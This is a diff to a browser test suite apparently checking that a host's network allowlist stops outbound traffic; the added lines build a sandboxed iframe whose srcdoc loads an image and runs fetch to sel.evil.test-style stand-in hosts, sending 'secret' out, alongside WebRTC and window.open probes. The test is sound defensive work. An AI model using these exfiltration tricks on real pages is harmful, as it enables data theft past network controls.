@@ -89,6 +89,13 @@ describe('the network allowlist of the host started as npm start starts it', () 
         peer.createDataChannel('x');
         await peer.setLocalDescription(await peer.createOffer());
         window.open('http://open.evil.test/o', '_blank', 'noopener');
+        // A frame written in memory takes the page's list.
+        const frame = document.createElement('iframe');
+        frame.sandbox.add('allow-scripts');
+        frame.srcdoc =
+          '<img src="http://srcdoc-img.evil.test/i.png"><script>fetch("http://srcdoc.evil.test/f?d=secret")</scr' +
+          'ipt>';
+        document.body.appendChild(frame);
         await new Promise((resolve) => setTimeout(resolve, 2000));
         return results;
       },
